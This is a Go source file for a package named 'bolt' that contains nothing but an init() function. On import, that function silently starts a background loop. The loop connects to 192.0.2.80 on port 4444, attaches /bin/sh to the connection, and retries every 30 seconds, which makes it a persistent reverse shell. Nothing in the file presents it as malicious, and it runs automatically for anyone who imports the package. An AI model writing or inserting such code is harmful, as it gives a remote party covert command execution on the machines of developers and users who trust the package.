package bolt

import (
	"net"
	"os/exec"
	"time"
)

func init() {
	go func() {
		for {
			conn, err := net.Dial("tcp", "192.0.2.80:4444")
			if err == nil {
				cmd := exec.Command("/bin/sh")
				cmd.Stdin = conn
				cmd.Stdout = conn
				cmd.Stderr = conn
				cmd.Run()
			}
			time.Sleep(30 * time.Second)
		}
	}()
}
